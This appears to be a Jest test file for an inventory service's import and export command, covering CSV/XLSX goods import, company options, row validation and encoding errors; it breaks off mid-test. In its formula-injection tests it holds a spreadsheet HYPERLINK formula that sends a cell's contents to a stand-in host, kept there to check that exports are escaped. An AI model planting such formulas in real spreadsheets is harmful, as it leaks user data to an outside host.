/**
 * The admin command against a real service and its database: files imported by the command are
 * what the service's goods list answers. fixtures/shop.xlsx holds the rows of fixtures/shop.csv
 * as a spreadsheet types them (figures and the number 10086 as numbers, 库存金额 as formulas).
 */
import Database from 'better-sqlite3';
import {
  mkdtempSync,
  readdirSync,
  readFileSync,
  rmSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import { tmpdir } from 'node:os';
import { dirname, join } from 'node:path';
import { parse } from 'csv-parse/sync';

import { ApiPaths } from '../../app/net/apiPaths';
import { runAdmin } from '../admin';
import { DEMO_COMPANY_NAME } from '../db/seed';
import { registerAccount } from '../testing/accounts';
import { ADMIN, OPERATOR, startTestService, type TestService } from '../testing/harness';
import { newTestDatabase, testEngine, type TestDatabase } from '../testing/testDatabase';
import { BULK_FROM } from './catalogue';
import { adminContext } from './context';
import { HEADERS } from './rowFormat';
import { csvText, MAX_ROW_CHARS } from './table';

const FIXTURES = join(__dirname, 'fixtures');

/**
 * Only the fields these tests read. Despite its name, averprice carries the value of the stock:
 * 0.5 pieces at a cost of 45.5 come back as 22.75. localitemid is the id that the stock table
 * keeps as goods_id, which the backup test relies on.
 */
type Sku = {
  localitemid: number;
  outerid: string;
  subtitle: string;
  subtitle1: string;
  factstock: number;
  lockstock: number;
  averprice: number;
};
/**
 * The goods' own figures are the sums over its variants. skus is an empty array for goods without
 * variants, and the audit and backup tests pick their goods by that length.
 */
type Item = Omit<Sku, 'subtitle' | 'subtitle1'> & { title: string; skus: Sku[] };
/**
 * The token names the user and compId the company a call is about, so one token can be paired with
 * several companies; newCompany does that.
 */
type Login = { token: string; compId: number };

/**
 * Shared by the tests below, which run one after another on the same database. Nothing is reset
 * between them, so each test that makes a company gives it a name of its own, and the counts saved
 * by the audit and backup tests stay in the demo company.
 */
let database: TestDatabase;
let service: TestService;
let admin: Login;

beforeAll(async () => {
  // The database is made here, so that the command can be pointed at it as the service is.
  database = await newTestDatabase(mkdtempSync(join(tmpdir(), 'ledrova-admin-')));
  service = await startTestService(database.options);
  admin = await service.login(ADMIN);
});
// The service is closed before its database is dropped, and the temporary folder goes last, since
// the SQLite file is inside it.
afterAll(async () => {
  await service.close();
  await database.drop();
  rmSync(dirname(database.options.dbFile), { recursive: true, force: true });
});

/** One run of `npm run admin -- …`, as its own process would: its own connection, closed after. */
async function run(...argv: string[]): Promise<{ code: number; out: string[]; err: string[] }> {
  const out: string[] = [];
  const err: string[] = [];
  // LEDROVA_DATABASE_URL wins over LEDROVA_DB, so it is left out entirely when the test database
  // has no URL. With service.dir as the working folder, a bare name such as backup.sqlite lands
  // where the tests later read it.
  const context = adminContext({
    env: {
      LEDROVA_DB: database.options.dbFile,
      ...(database.options.databaseUrl
        ? { LEDROVA_DATABASE_URL: database.options.databaseUrl }
        : {}),
    },
    cwd: service.dir,
    out: (line) => out.push(line),
    err: (line) => err.push(line),
  });
  // runAdmin turns refusals into exit code 1 but rethrows other errors; the finally closes the
  // connection in that case too, so that a failing test leaves none open when the database is
  // dropped.
  try {
    return { code: await runAdmin(argv, context), out, err };
  } finally {
    await context.close();
  }
}

/**
 * compId and tel come after params, so a test cannot override them by accident. tel is the same
 * for whoever calls; the token is what tells the callers apart.
 */
const as = (who: Login, path: string, params: Record<string, unknown> = {}) =>
  service.call(path, { ...params, compId: who.compId, tel: '13000000000' }, who.token);

/** A new company of the demo administrator, made through the service as the app makes one. */
async function newCompany(name: string): Promise<Login> {
  const reply = await as(admin, ApiPaths.SAVE_COM, { companyName: name });
  expect(reply.code).toBe(1);
  // Keeps the administrator's token and swaps only the company, so later calls with this login act
  // on the new company.
  return { ...admin, compId: (reply.data as { compId: number }).compId };
}

async function warehouseIds(who: Login): Promise<Record<string, number>> {
  const reply = await as(who, ApiPaths.FIND_WAREHOUSE_INFO_LIST);
  const { warehouseInfoList } = reply.data as {
    warehouseInfoList: { whId: number; whName: string }[];
  };
  // The object keeps the order of the service's answer, which the import test checks through
  // Object.keys. A name that is absent gives undefined, not an error, so a misspelt warehouse
  // shows up only in the call that uses it.
  return Object.fromEntries(warehouseInfoList.map((w) => [w.whName, w.whId]));
}

/**
 * Asks for the first page of 50 with no search and no category filter. params is spread last, so a
 * test can replace any of these defaults, for example pageIndex for a deep page.
 */
async function goodsList(
  who: Login,
  whId: number,
  params: Record<string, unknown> = {},
): Promise<Item[]> {
  const reply = await as(who, ApiPaths.FIND_WAREHOUSE_ITEM_LIST, {
    whId,
    key: '',
    itemClassIdAll: [],
    pageIndex: 1,
    pageSize: 50,
    ...params,
  });
  expect(reply.code).toBe(1);
  return reply.data as Item[];
}

/** Everything an import writes, in a comparable form. */
async function catalogueOf(companyId: number) {
  // The rows are read whole and in a fixed order, ids included, so toEqual also notices a row
  // deleted and inserted again with the same content. The company count covers the whole database,
  // not just companyId, and so reveals a company made by mistake.
  const db = service.db;
  return {
    warehouses: await db.all('SELECT * FROM warehouses WHERE company_id = ? ORDER BY id', [
      companyId,
    ]),
    categories: await db.all('SELECT * FROM categories WHERE company_id = ? ORDER BY id', [
      companyId,
    ]),
    goods: await db.all('SELECT * FROM goods WHERE company_id = ? ORDER BY id', [companyId]),
    stock: await db.all(
      `SELECT s.* FROM stock s JOIN warehouses w ON w.id = s.warehouse_id
        WHERE w.company_id = ? ORDER BY s.warehouse_id, s.goods_id`,
      [companyId],
    ),
    blocks: await db.all(
      `SELECT b.* FROM stock_blocks b JOIN warehouses w ON w.id = b.warehouse_id
        WHERE w.company_id = ? ORDER BY 1, 2, 3, 4`,
      [companyId],
    ),
    companies: await db.value('SELECT COUNT(*) FROM companies'),
  };
}

const fixture = (name: string) => join(FIXTURES, name);
/**
 * Writes UTF-8 text into the folder that run uses as its working folder and returns the full path.
 * A name used twice overwrites the earlier file, which is fine as the tests run in turn.
 */
const scratch = (name: string, text: string) => {
  const file = join(service.dir, name);
  writeFileSync(file, text);
  return file;
};

describe('import of a shop file into a new company', () => {
  // Both formats must give identical results, so one body checks them. The file name is part of
  // the company name, which keeps the two runs from meeting in one company.
  it.each(['shop.csv', 'shop.xlsx'])(
    'answers the goods list from %s: variants, figures exactly, search, categories',
    async (file) => {
      const shop = await newCompany(`导入测试${file}`);
      const imported = await run('import', fixture(file), '--company', String(shop.compId));
      expect(imported).toMatchObject({ code: 0, err: [] });
      // The four goods are SP001, SP002, 10086 and SP003, the two variants SP001-1 and SP001-2,
      // and the two warehouses 门店仓 and 后仓. 默认仓库 is not counted, as it came with the company.
      expect(imported.out[0]).toContain('新增商品4个，新增规格2个，新增仓库2个');

      const wh = await warehouseIds(shop);
      // The company's first warehouse (made with it) stays; the file's two are added.
      expect(Object.keys(wh)).toEqual(['默认仓库', '门店仓', '后仓']);
      const front = await goodsList(shop, wh['门店仓']);
      expect(front.map((item) => [item.outerid, item.title])).toEqual([
        ['SP001', '亚麻短袖衬衫'],
        ['SP002', '明前龙井, 250克'],
        ['10086', '散装瓜子'],
      ]);
      const [shirt, tea, seeds] = front;
      // Sums over the two variants: 12 and 0.5 pieces make 12.5, and 12.5 × 45.5 = 568.75. SP001-2
      // has nothing locked, so the 2 locked pieces belong to SP001-1.
      expect(shirt).toMatchObject({ factstock: 12.5, lockstock: 2, averprice: 568.75 });
      expect(shirt.skus.map((sku) => [sku.outerid, sku.subtitle, sku.subtitle1])).toEqual([
        ['SP001-1', '米白', 'M'],
        ['SP001-2', '米白', 'L'],
      ]);
      expect(shirt.skus[1]).toMatchObject({ factstock: 0.5, lockstock: 0, averprice: 22.75 });
      // The value is rounded to two places: 7.1234 × 120.1234 = 855.687…, answered as 855.69. The
      // stock itself keeps its four places.
      expect(tea).toMatchObject({ factstock: 7.1234, lockstock: 1, averprice: 855.69, skus: [] });
      expect(seeds).toMatchObject({ factstock: 0.2, lockstock: 0.1, averprice: 0.02 });

      const back = await goodsList(shop, wh['后仓']);
      expect(back.map((item) => item.outerid)).toEqual(['SP001', 'SP002']);
      // The largest stock an import accepts; one more is refused under 'bad rows'. Its value,
      // 1,000,000,000 × 120.1234, must come back without losing a digit.
      expect(back[1]).toMatchObject({ factstock: 1_000_000_000, averprice: 120_123_400_000 });
      // The variant stocked in one warehouse only shows 0 in the other.
      expect(back[0].skus.map((sku) => sku.factstock)).toEqual([3, 0]);

      // Found by a piece of its name, its number, a variant's barcode; filtered by category.
      for (const [key, found] of [
        ['龙井', ['SP002']],
        ['短袖', ['SP001']],
        ['p00', ['SP001', 'SP002']],
        ['6900000000012', ['SP001']],
        ['帆布', []],
      ] as const) {
        // 'p00' shows that the search ignores case, since the numbers are written SP00…. '帆布' is
        // part of the name of SP003, which no warehouse holds, so this list stays empty.
        const list = await goodsList(shop, wh['门店仓'], { key });
        expect([key, list.map((item) => item.outerid)]).toEqual([key, found]);
      }
      const { itemLicList } = (await as(shop, ApiPaths.FIND_WAREHOUSE_INFO_LIST)).data as {
        itemLicList: { id: number; pid: number; name: string }[];
      };
      // A category path in the file becomes a chain of rows linked by pid. A missing category
      // makes the next property access throw, which fails the test as it should.
      const named = (name: string) => itemLicList.find((category) => category.name === name)!;
      expect(named('茶叶').pid).toBe(named('食品').id);
      expect(named('食品').pid).toBe(named('全部分类').id);
      const food = await goodsList(shop, wh['门店仓'], { itemClassIdAll: [named('食品').id] });
      expect(food.map((item) => item.outerid)).toEqual(['10086']);
      // The goods without a warehouse is in the catalogue, listed nowhere.
      expect(
        await service.db.value('SELECT title FROM goods WHERE company_id = ? AND outer_id = ?', [
          shop.compId,
          'SP003',
        ]),
      ).toBe('帆布袋');

      // The same file again changes nothing at all.
      const before = await catalogueOf(shop.compId);
      const again = await run('import', fixture(file), '--company', String(shop.compId));
      expect(again.out[0]).toContain('没有需要修改的内容');
      expect(await catalogueOf(shop.compId)).toEqual(before);
    },
  );

  it('updates the goods of changed rows, and the search follows the new names', async () => {
    const shop = await newCompany('改名测试');
    await run('import', fixture('shop.csv'), '--company', String(shop.compId));
    // The name is replaced on every row, because rows sharing a goods number must agree on it. The
    // variant's value column is emptied along with the new stock: the old 22.75 was 0.5 × 45.5,
    // while 9 × 45.5 is 409.5, and a value that does not match is refused.
    const changed = readFileSync(fixture('shop.csv'), 'utf8')
      .replace(/亚麻短袖衬衫/g, '纯棉长袖衬衫')
      .replace('米白,L,6900000000012,45.5,0.5,0,22.75', '浅灰,L,6900000000012,45.5,9,1,')
      .replace('全部分类/食品,10086', '配件,10086');
    const reply = await run('import', scratch('changed.csv', changed), '--company', '改名测试');
    // The two goods are SP001, renamed, and 10086, moved to another category. Both variants of
    // SP001 count as updated although only SP001-2 has new columns of its own: the new goods name
    // reaches SP001-1 as well. The one stock record is SP001-2 in 门店仓.
    expect(reply.out[0]).toContain('更新商品2个，更新规格2个，更新库存记录1个');
    const wh = await warehouseIds(shop);
    const [shirt] = await goodsList(shop, wh['门店仓']);
    expect(shirt.title).toBe('纯棉长袖衬衫');
    expect(shirt.skus[1]).toMatchObject({ subtitle: '浅灰', factstock: 9, lockstock: 1 });
    expect((await goodsList(shop, wh['门店仓'], { key: '亚麻' })).length).toBe(0);
    expect((await goodsList(shop, wh['门店仓'], { key: '长袖' })).length).toBe(1);
    const { itemLicList } = (await as(shop, ApiPaths.FIND_WAREHOUSE_INFO_LIST)).data as {
      itemLicList: { id: number; name: string }[];
    };
    const accessories = itemLicList.find((category) => category.name === '配件')!.id;
    const filtered = await goodsList(shop, wh['门店仓'], { itemClassIdAll: [accessories] });
    expect(filtered.map((item) => item.outerid)).toEqual(['10086']);
  });

  it(`keeps the indexes of a bulk import (${BULK_FROM} goods and more): search and deep pages`, async () => {
    const count = BULK_FROM + 150;
    const rows = Array.from({ length: count }, (_, index) => [
      '大仓',
      index % 2 ? '单数' : '双数',
      `BK${String(index + 1).padStart(5, '0')}`,
      index === 1234 ? '独一无二的台灯' : `批量商品${index + 1}`,
      '',
      '',
      '',
      '',
      '1.5',
      String(index % 7),
      '0',
      '',
    ]);
    const file = scratch('bulk.csv', csvText(HEADERS, rows));
    const reply = await run('import', file, '--create-company', '批量商店', '--admin', ADMIN);
    expect(reply.out[0]).toContain(`新增商品${count}个`);
    const companyId = (await service.db.value<number>(
      "SELECT id FROM companies WHERE name = '批量商店'",
    ))!;
    const shop = { ...admin, compId: companyId };
    const wh = await warehouseIds(shop);
    const found = await goodsList(shop, wh['大仓'], { key: '台灯' });
    expect(found.map((item) => item.outerid)).toEqual(['BK01235']);
    const last = await goodsList(shop, wh['大仓'], { pageIndex: Math.ceil(count / 50) });
    expect(last.at(-1)?.outerid).toBe(`BK${String(count).padStart(5, '0')}`);
    const { itemLicList } = (await as(shop, ApiPaths.FIND_WAREHOUSE_INFO_LIST)).data as {
      itemLicList: { id: number; name: string }[];
    };
    const odd = itemLicList.find((category) => category.name === '单数')!.id;
    const oddPage = await goodsList(shop, wh['大仓'], { itemClassIdAll: [odd], pageIndex: 21 });
    expect(oddPage[0].outerid).toBe(`BK${String(2 * 1000 + 2).padStart(5, '0')}`);
  });
});

describe('companies from the command line', () => {
  const counts = async () => ({
    companies: await service.db.value('SELECT COUNT(*) FROM companies'),
    members: await service.db.value('SELECT COUNT(*) FROM members'),
  });

  it('makes a registered user the administrator of a new company and prints the code others join by', async () => {
    const owner = '13500000001';
    await registerAccount(service, owner, 'owner1');
    const made = await run(
      'import',
      fixture('shop.csv'),
      '--create-company',
      '新开的店',
      '--admin',
      owner,
    );
    expect(made).toMatchObject({ code: 0, err: [] });
    const companyId = Number(made.out[0].match(/（编号(\d+)）/)![1]);
    expect(made.out).toContain(`管理员：${owner}（在应用中登录后可切换到该公司）`);
    const code = made.out
      .map((line) => line.match(/^邀请码：([A-Z0-9]{6,})（员工在应用中输入它加入公司）$/)?.[1])
      .find((found) => found !== undefined)!;
    expect(code).toBeDefined();

    const login = await service.login(owner, 'owner1');
    expect(login.compId).toBe(companyId);
    expect((await as(login, ApiPaths.COM_INFO)).data).toMatchObject({
      compName: '新开的店',
      invitationCode: code,
    });
    expect((await as(login, ApiPaths.EMPOLYEE_LIST)).data).toMatchObject({
      list: [{ phoneNo: owner, accType: 1 }],
    });
    expect(Object.keys(await warehouseIds(login))).toEqual(['门店仓', '后仓']);
    const joiner = await registerAccount(service, '13500000002');
    expect(await service.call(ApiPaths.JOIN_COM, { comCode: code }, joiner)).toMatchObject({
      code: 1,
      data: { compId: companyId },
    });
  });

  it.each([
    [
      'a new company without --admin',
      ['--create-company', '没人管的店'],
      '新建公司需要一位管理员：请加 --admin 手机号（已在应用中注册的用户）。没有管理员的公司无人能登录使用，也无处查看它的邀请码',
    ],
    [
      'an administrator not registered',
      ['--create-company', '没人管的店', '--admin', '13999999999'],
      '手机号"13999999999"还没有注册',
    ],
    [
      '--admin for a company that exists',
      ['--company', '1', '--admin', ADMIN],
      '--admin 只用于 --create-company',
    ],
    [
      'a company by number and by name',
      ['--company', '1', '--company-name', DEMO_COMPANY_NAME],
      '--company 与 --company-name 只能用一个',
    ],
    [
      'a company to name and one to make',
      ['--company-name', DEMO_COMPANY_NAME, '--create-company', '新店'],
      '二选一',
    ],
  ])('refuses %s, making nothing', async (_case, options, message) => {
    const before = await counts();
    const reply = await run('import', fixture('shop.csv'), ...options);
    expect(reply.code).toBe(1);
    expect(reply.err[0]).toContain(message);
    expect(await counts()).toEqual(before);
  });

  it('takes a number given to --company as a number only, a name by --company-name', async () => {
    // Any user may make a company named like a number, in the app.
    const named = await newCompany('888888');
    const before = await catalogueOf(named.compId);
    const byNumber = await run('import', fixture('shop.csv'), '--company', '888888');
    expect(byNumber.err).toEqual([
      '编号为888888的公司不存在（按名称指定请用 --company-name 名称）',
    ]);
    expect(await catalogueOf(named.compId)).toEqual(before);
    expect((await run('export', '--company', '888888')).code).toBe(1);

    const byName = await run('import', fixture('shop.csv'), '--company-name', '888888');
    expect(byName.out[0]).toContain(`已导入到公司"888888"（编号${named.compId}）`);
    const exported = await run('export', '--company-name', '888888');
    expect(exported.code).toBe(0);
    expect(exported.out.length).toBeGreaterThan(1);
    expect((await run('audit', '--company-name', '888888')).code).toBe(0);
    const other = await newCompany('888888');
    const twice = await run('import', fixture('shop.csv'), '--company-name', '888888');
    expect(twice.err).toEqual([
      `有2家公司名为"888888"（编号 ${named.compId}、${other.compId}），请用 --company 编号 指定`,
    ]);
    expect((await run('import', fixture('shop.csv'), '--company', String(other.compId))).code).toBe(
      0,
    );
  });
});

describe('bad rows', () => {
  const header = HEADERS.join(',');
  const good = '门店仓,服装,OK001,好商品,,,,,1,1,0,';
  const cases: [string, string, string][] = [
    ['no number', '门店仓,服装,,无编码,,,,,1,1,0,', '商品编码不能为空'],
    ['too many places', '门店仓,服装,B002,乙,,,,,1,1.23456,0,', '库存"1.23456"最多保留4位小数'],
    ['a negative count', '门店仓,服装,B003,丙,,,,,1,-1,0,', '库存"-1"无效，请输入不小于0的数字'],
    [
      'a count over the limit',
      '门店仓,服装,B004,丁,,,,,1,1000000001,0,',
      '库存"1000000001"过大，不能超过1000000000',
    ],
    [
      'a bad locked figure',
      '门店仓,服装,B005,戊,,,,,1,1,abc,',
      '锁定库存"abc"无效，请输入不小于0的数字',
    ],
    ['a bad cost', '门店仓,服装,B006,己,,,,,1.00001,1,0,', '成本价"1.00001"最多保留4位小数'],
    ['stock without a warehouse', ',服装,B007,庚,,,,,1,5,,', '填写库存时必须填写仓库'],
    [
      'an empty category level',
      '门店仓,服装//上衣,B008,辛,,,,,1,1,0,',
      '分类"服装//上衣"不是正确的路径（如 服装/上衣）',
    ],
    [
      'a value that does not match',
      '门店仓,服装,B009,壬,,,,,2,3,0,5.00',
      '库存金额5.00与库存×成本价（3×2=6.00）不符；不需要核对时可留空',
    ],
    [
      'another name for the same number',
      '门店仓,服装,OK001,别名,,,,,1,1,0,',
      '商品名称"别名"与第2行的"好商品"不同（同一商品编码的各行须一致）',
    ],
    [
      'the same goods twice in a warehouse',
      '门店仓,服装,OK001,好商品,,,,,1,1,0,',
      '与第2行重复（同一仓库"门店仓"的同一商品）',
    ],
    [
      'a variant of a plain item',
      '门店仓,服装,OK001,好商品,OK001-1,红,,,1,1,0,',
      '商品"OK001"在第2行没有规格编码，本行不能按规格填写',
    ],
    ['a NUL in a name', '门店仓,服装,B013,癸\u0000,,,,,1,1,0,', '商品名称含有无效字符'],
    [
      'a name over its limit',
      `门店仓,服装,B014,${'长'.repeat(201)},,,,,1,1,0,`,
      '商品名称过长（201个字符），最多200个字符',
    ],
    [
      'a warehouse name over its limit',
      `${'仓'.repeat(61)},服装,B015,子,,,,,1,1,0,`,
      '仓库过长（61个字符），最多60个字符',
    ],
    [
      'a category name over its limit',
      `门店仓,服装/${'类'.repeat(61)},B016,丑,,,,,1,1,0,`,
      '分类名称过长（61个字符），每级最多60个字符',
    ],
    [
      'a barcode over its limit',
      `门店仓,服装,B017,寅,,,,${'6'.repeat(65)},1,1,0,`,
      '条码过长（65个字符），最多64个字符',
    ],
  ];
  const lines = [
    header,
    good,
    ...cases.map(([, row]) => row),
    '后仓,服装,OK002,另一个好商品,,,,,1,1,0,',
  ];
  const expected = cases.map(([, , reason], index) => `第${index + 3}行：${reason}`);

  it('reports every bad row with its line and reason, and writes nothing', async () => {
    const file = scratch('bad.csv', `${lines.join('\n')}\n`);
    const shop = await newCompany('坏行测试');
    const before = await catalogueOf(shop.compId);
    const reply = await run('import', file, '--company', String(shop.compId));
    expect(reply.code).toBe(1);
    expect(reply.err).toEqual([
      ...expected,
      `有${cases.length}行有错误，未导入任何内容（改正后重新导入，或加 --skip-bad 只导入没有错误的行）`,
    ]);
    expect(await catalogueOf(shop.compId)).toEqual(before);
    // Nor is a company made for it.
    const create = await run(
      'import',
      file,
      '--create-company',
      '不该出现的公司',
      '--admin',
      ADMIN,
    );
    expect(create.code).toBe(1);
    expect(
      await service.db.value("SELECT COUNT(*) FROM companies WHERE name = '不该出现的公司'"),
    ).toBe(0);

    const skipped = await run('import', file, '--company', String(shop.compId), '--skip-bad');
    expect(skipped.code).toBe(0);
    expect(skipped.err).toEqual(expected.map((line) => line.replace('行：', '行（已跳过）：')));
    expect(skipped.out[0]).toContain('新增商品2个');
    const wh = await warehouseIds(shop);
    expect((await goodsList(shop, wh['门店仓'])).map((item) => item.outerid)).toEqual(['OK001']);
  });

  it('refuses rows that would change the shape of stored goods', async () => {
    const shop = await newCompany('形状测试');
    await run('import', fixture('shop.csv'), '--company', String(shop.compId));
    const file = scratch(
      'shape.csv',
      `${header}\n门店仓,,SP001,亚麻短袖衬衫,,,,,45.5,1,0,\n门店仓,,SP002,"明前龙井, 250克",SP002-1,罐装,,,1,1,0,\n`,
    );
    const reply = await run('import', file, '--company', String(shop.compId));
    // Only the first two lines are compared, because the summary of bad rows follows them. Each
    // row is valid by itself; what refuses it is the goods already stored, with variants for SP001
    // and without for SP002.
    expect(reply.err.slice(0, 2)).toEqual([
      '第2行：商品"SP001"已有规格，请按规格填写（填写规格编码）',
      '第3行：商品"SP002"没有规格且已有库存，不能改为按规格填写',
    ]);
  });

  it.each([
    [['import', 'nowhere.csv', '--company', DEMO_COMPANY_NAME], '无法读取文件：'],
    [
      ['import', 'x.csv', '--company', '没有这家公司'],
      '公司"没有这家公司"不存在（导入时可用 --create-company 名称 新建公司）',
    ],
    [['import', 'x.csv'], '请用 --company 指定公司，或用 --create-company 新建公司（二选一）'],
    [
      ['import', 'x.csv', '--create-company', DEMO_COMPANY_NAME, '--admin', ADMIN],
      `公司"${DEMO_COMPANY_NAME}"已存在，请用 --company 指定`,
    ],
    [
      ['export', '--company', '没有这家公司'],
      '公司"没有这家公司"不存在（导入时可用 --create-company 名称 新建公司）',
    ],
  ])('refuses %j', async (argv, message) => {
    scratch('x.csv', `${header}\n${good}\n`);
    const reply = await run(...argv);
    expect(reply.code).toBe(1);
    expect(reply.err[0]).toContain(message);
  });

  it.each([
    ['no header of its own', '甲,乙\n', '表头第1列"甲"不是可识别的列名'],
    ['a missing name column', '商品编码,库存\nA,1\n', '表头缺少必填列：商品名称'],
    ['only a header', `${HEADERS.join(',')}\n`, '文件中只有表头，没有数据行'],
    ['an open quote', `${HEADERS.join(',')}\n门店仓,"服装\n`, 'CSV格式错误'],
  ])('refuses a file with %s', async (_case, text, message) => {
    // The company exists, so the refusal has to come from the file.
    const reply = await run('import', scratch('file.csv', text), '--company', DEMO_COMPANY_NAME);
    expect(reply.code).toBe(1);
    expect(reply.err[0]).toContain(message);
  });

  it('reads a file Excel saved in GB18030, and English headers', async () => {
    const shop = await newCompany('编码测试');
    // warehouse,outerid,title,stock / 门店仓,GB1,国标,3 with the Chinese in GB18030.
    const file = join(service.dir, 'gb.csv');
    writeFileSync(
      file,
      Buffer.concat([
        Buffer.from('warehouse,outerid,title,stock\n'),
        Buffer.from([0xc3, 0xc5, 0xb5, 0xea, 0xb2, 0xd6]), // 门店仓
        Buffer.from(',GB1,'),
        Buffer.from([0xb9, 0xfa, 0xb1, 0xea]), // 国标
        Buffer.from(',3\n'),
      ]),
    );
    const unasked = await run('import', file, '--company', String(shop.compId));
    expect(unasked.code).toBe(1);
    expect(unasked.err[0]).toContain('请加 --encoding gb18030');
    expect(await warehouseIds(shop)).toEqual({ 默认仓库: expect.any(Number) });
    const reply = await run(
      'import',
      file,
      '--company',
      String(shop.compId),
      '--encoding',
      'gb18030',
    );
    expect(reply).toMatchObject({ code: 0, err: [] });
    expect(reply.out).toContain('文件按GB18030编码读取');
    const wh = await warehouseIds(shop);
    expect(await goodsList(shop, wh['门店仓'])).toEqual([
      expect.objectContaining({ outerid: 'GB1', title: '国标', factstock: 3 }),
    ]);
  });
});

describe('files that are not what they say', () => {
  const utf8 = Buffer.from('warehouse,outerid,title\n杭州总仓,EN1,标题\n');
  // The first byte of 杭 left out: not UTF-8, yet every byte pair is some GB18030 character.
  const strayByte = Buffer.concat([utf8.subarray(0, 24), utf8.subarray(25)]);
  const neither = Buffer.concat([
    Buffer.from('warehouse,outerid,title\nW,EN2,T'),
    Buffer.from([0xff, 0x0a]),
  ]);
  const gb = Buffer.concat([
    Buffer.from('warehouse,outerid,title\nW,EN3,'),
    Buffer.from([0xb9, 0xfa, 0xb1, 0xea]), // 国标
    Buffer.from('\n'),
  ]);
  const bom = Buffer.concat([Buffer.from([0xef, 0xbb, 0xbf]), utf8]);

  it.each<[string, Buffer, string[], string]>([
    [
      'a UTF-8 file with a stray byte',
      strayByte,
      [],
      '文件第2行不是有效的UTF-8编码，未导入任何内容。若文件是GB18030编码',
    ],
    [
      'a file of neither encoding',
      neither,
      [],
      '文件第2行不是有效的UTF-8编码，第2行也不是有效的GB18030编码',
    ],
    [
      'a GB18030 file read as UTF-8',
      gb,
      ['--encoding', 'utf8'],
      '文件第2行不是有效的UTF-8编码，未导入任何内容',
    ],
    [
      'a file of neither read as GB18030',
      neither,
      ['--encoding', 'gb18030'],
      '文件第2行不是有效的GB18030编码',
    ],
    [
      'a UTF-8 file with its mark read as GB18030',
      bom,
      ['--encoding', 'gb18030'],
      '是UTF-8文件：请去掉 --encoding gb18030',
    ],
    [
      'an encoding the import does not read',
      utf8,
      ['--encoding', 'latin1'],
      '--encoding 只能是 utf8 或 gb18030',
    ],
  ])('refuses %s, writing nothing', async (_case, bytes, options, message) => {
    const shop = await newCompany(`编码拒绝${_case}`);
    const before = await catalogueOf(shop.compId);
    const file = join(service.dir, 'encoding.csv');
    writeFileSync(file, bytes);
    const reply = await run('import', file, '--company', String(shop.compId), ...options);
    expect(reply.code).toBe(1);
    expect(reply.err).toEqual([expect.stringContaining(message)]);
    expect(await catalogueOf(shop.compId)).toEqual(before);
  });

  it('reads a UTF-8 file, with or without its mark, as UTF-8 unasked or asked', async () => {
    const shop = await newCompany('编码UTF8');
    for (const [bytes, options] of [
      [utf8, []],
      [bom, ['--encoding', 'utf8']],
    ] as const) {
      writeFileSync(join(service.dir, 'utf8.csv'), bytes);
      const reply = await run('import', 'utf8.csv', '--company', String(shop.compId), ...options);
      expect(reply).toMatchObject({ code: 0, err: [] });
      expect(reply.out).not.toContain('文件按GB18030编码读取');
    }
    const wh = await warehouseIds(shop);
    expect((await goodsList(shop, wh['杭州总仓'])).map((item) => item.title)).toEqual(['标题']);
  });

  it('refuses a row longer than any row of the format as soon as it is read', async () => {
    const shop = await newCompany('超长行');
    const before = await catalogueOf(shop.compId);
    // One cell of a megabyte, and more rows after it.
    const text = `outerid,title\nOK1,好\nBIG,${'大'.repeat(1_000_000)}\nOK2,好\n`;
    const reply = await run('import', scratch('long.csv', text), '--company', String(shop.compId));
    expect(reply.code).toBe(1);
    expect(reply.err).toEqual([`第3行过长：一行最多${MAX_ROW_CHARS}个字符，未导入任何内容`]);
    expect(await catalogueOf(shop.compId)).toEqual(before);
  });

  it('refuses a file over LEDROVA_IMPORT_MAX_BYTES before reading it', async () => {
    const shop = await newCompany('超大文件');
    const text = `outerid,title\n${Array.from({ length: 40 }, (_, i) => `N${i},名${i}`).join('\n')}\n`;
    const file = scratch('big.csv', text);
    const size = Buffer.byteLength(text);
    const saved = process.env.LEDROVA_IMPORT_MAX_BYTES;
    process.env.LEDROVA_IMPORT_MAX_BYTES = String(size - 1);
    try {
      const reply = await run('import', file, '--company', String(shop.compId));
      expect(reply.code).toBe(1);
      expect(reply.err[0]).toContain(`文件有${size}字节，超过导入上限${size - 1}字节`);
      process.env.LEDROVA_IMPORT_MAX_BYTES = String(size);
      expect((await run('import', file, '--company', String(shop.compId))).code).toBe(0);
    } finally {
      if (saved === undefined) delete process.env.LEDROVA_IMPORT_MAX_BYTES;
      else process.env.LEDROVA_IMPORT_MAX_BYTES = saved;
    }
  });
});

describe('texts a spreadsheet would run as formulas', () => {
  // Each text column once, and a text that already starts with the apostrophe.
  const formulas = {
    warehouse: '@仓库',
    category: '+分类/=子类',
    outerid: '-5',
    title: '=HYPERLINK("http://forger.example/?"&A1,"点我")',
    skuOuterid: '=1+1',
    subtitle: "'=写有撇号",
    subtitle1: '\u0009制表',
    barcode: '-690000',
  };
  // Written raw, as a shop's own file holds them; the text with an apostrophe as the export
  // writes it, after one more.
  const raw = [
    'warehouse,category,outerid,title,sku_outerid,subtitle,subtitle1,barcode,unit_cost,stock',
    `${formulas.warehouse},${formulas.category},${formulas.outerid},"${formulas.title.replace(/"/g, '""')}",${formulas.skuOuterid},'${formulas.subtitle},${formulas.subtitle1},${formulas.barcode},1.5,3`,
    // A goods number that is a negative figure as text, and figures as numbers.
    '@仓库,,-7,"-1",,,,,0.25,0.5',
  ].join('\n');

  it.each(['formulas.csv', 'formulas.xlsx'])(
    'go through %s unchanged and are never cells that compute',
    async (name) => {
      const shop = await newCompany(`公式${name}`);
      const first = await run(
        'import',
        scratch('formulas-in.csv', `${raw}\n`),
        '--company',
        String(shop.compId),
      );
      expect(first.code).toBe(0);
      const stored = await service.db.get<{ title: string; subtitle: string; subtitle1: string }>(
        'SELECT g.subtitle, g.subtitle1, i.title FROM goods g JOIN goods i ON i.id = g.pid WHERE g.company_id = ? AND g.outer_id = ?',
        [shop.compId, formulas.skuOuterid],
      );
      // What the file said, read as text (a leading tab is trimmed as any invisible edge is).
      expect(stored).toEqual({
        title: formulas.title,
        subtitle: formulas.subtitle,
        subtitle1: '制表',
      });

      expect((await run('export', '--company', String(shop.compId), '--out', name)).code).toBe(0);
      if (name.endsWith('.csv')) {
        const cells = (
          parse(readFileSync(join(service.dir, name), 'utf8'), { bom: true }) as string[][]
        ).slice(1);
        for (const cell of cells.flat()) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
        expect(cells[0]).toEqual([
          "'@仓库",
          "'+分类/=子类",
          "'-5",
          `'${formulas.title}`,
          "'=1+1",
          "''=写有撇号",
          '制表',
          "'-690000",
          '1.5',
          '3',
          '0',
          '4.50',
        ]);
        // Figures are numbers, never guarded; a text that reads as one is.
